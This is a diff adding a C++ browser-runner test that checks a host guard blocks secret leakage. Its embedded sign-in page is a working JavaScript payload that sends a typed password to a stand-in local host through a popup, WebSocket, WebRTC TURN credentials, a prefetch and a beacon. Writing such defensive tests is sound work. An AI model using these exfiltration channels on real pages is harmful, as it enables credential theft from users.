@@ -14,6 +14,7 @@
 #include "runner/test_support.hpp"
 #include "runner/runner.hpp"
 #include "runner/ops.hpp"
+#include "support/canary.hpp"
 #include "support/page_browser_support.hpp"
 
 namespace qn {
@@ -507,6 +508,61 @@ app.waitFor({ url: "/elsewhere" }, { timeout: 0 });
     }
     EXPECT_GE(snapshots, 2u);  // the steps Done and Mismatch end on the address with the secrets
   });
+}
+
+// A sign-in page that sends the typed password to another host on click
+// through every channel the page has besides its own requests: a popup, a
+// WebSocket, WebRTC (STUN over UDP, TURN over TCP with the password as its
+// user name), a speculation-rules prefetch and a beacon as the page goes.
+// The run passes, names the host, and the other host hears nothing.
+TEST(RunnerBrowser, APasswordSentThroughEveryChannelNeverLeaves) {
+  HttpServer server;
+  Canary canary;
+  server.page("/login", fmt::format(R"HTML(<!doctype html><title>Sign in</title>
+<label for=pw>Password</label> <input id=pw>
+<button id=go>Sign in</button><div id=state></div>
+<script>
+const other = 'http://127.0.0.2:{0}';
+document.getElementById('go').onclick = () => {{
+  const pw = encodeURIComponent(document.getElementById('pw').value);
+  window.open(other + '/popup?p=' + pw);
+  try {{ new WebSocket('ws://127.0.0.2:{0}/ws?p=' + pw); }} catch (e) {{}}
+  const pc = new RTCPeerConnection({{iceServers: [{{urls: 'stun:127.0.0.2:{0}'}},
+    {{urls: 'turn:127.0.0.2:{0}?transport=tcp', username: pw, credential: pw}}]}});
+  pc.createDataChannel('d');
+  pc.createOffer().then(o => pc.setLocalDescription(o));
+  const rules = document.createElement('script');
+  rules.type = 'speculationrules';
+  rules.textContent = JSON.stringify({{prefetch: [{{source: 'list', urls: [other + '/prefetch?p=' + pw]}}]}});
+  document.body.append(rules);
+  addEventListener('pagehide', () => navigator.sendBeacon(other + '/beacon', pw));
+  document.getElementById('state').textContent = 'sent';
+}};
+</script>)HTML",
+                                    canary.port()));
+  ScopedTempDir temp;
+  with_browser([&](BrowserHandle& b) -> asio::awaitable<void> {
+    JourneyPlan plan = browser_plan(server,
+                                    "app.step(\"Sign in\");\n"
+                                    "app.fill(\"#pw\", app.secret(\"pw\"));\n"
+                                    "app.click(\"#go\");\n"
+                                    "app.waitFor({ text: \"sent\" });\n"
+                                    "app.step(\"After\");\n"
+                                    "print(app.readText(\"#state\"));\n");
+    plan.secrets.values = {{"pw", "hunter2-secret"}};
+    RunOptions options;
+    options.full_evidence = true;
+    RunEngine engine = RunEngine::browser(b);
+    RunReport r = co_await runner::run(std::move(engine), plan, options);
+    EXPECT_EQ(r.result, RunResult::passed) << r.message.value_or("") << "\n" << steps_text(r);
+    EXPECT_EQ(steps_text(r), "Sign in=passed After=passed ");
+    EXPECT_EQ(r.output, "sent\nhost guard blocked requests to: 127.0.0.2\n");
+    // The popup did not hold up the opener's evidence: a screenshot and a
+    // snapshot for each step.
+    EXPECT_EQ(r.evidence.size(), 4u);
+  });
+  EXPECT_EQ(canary.contacts(), 0u) << canary.received();
+  EXPECT_EQ(canary.received().find("hunter2"), std::string::npos);
 }
 
 }  // namespace
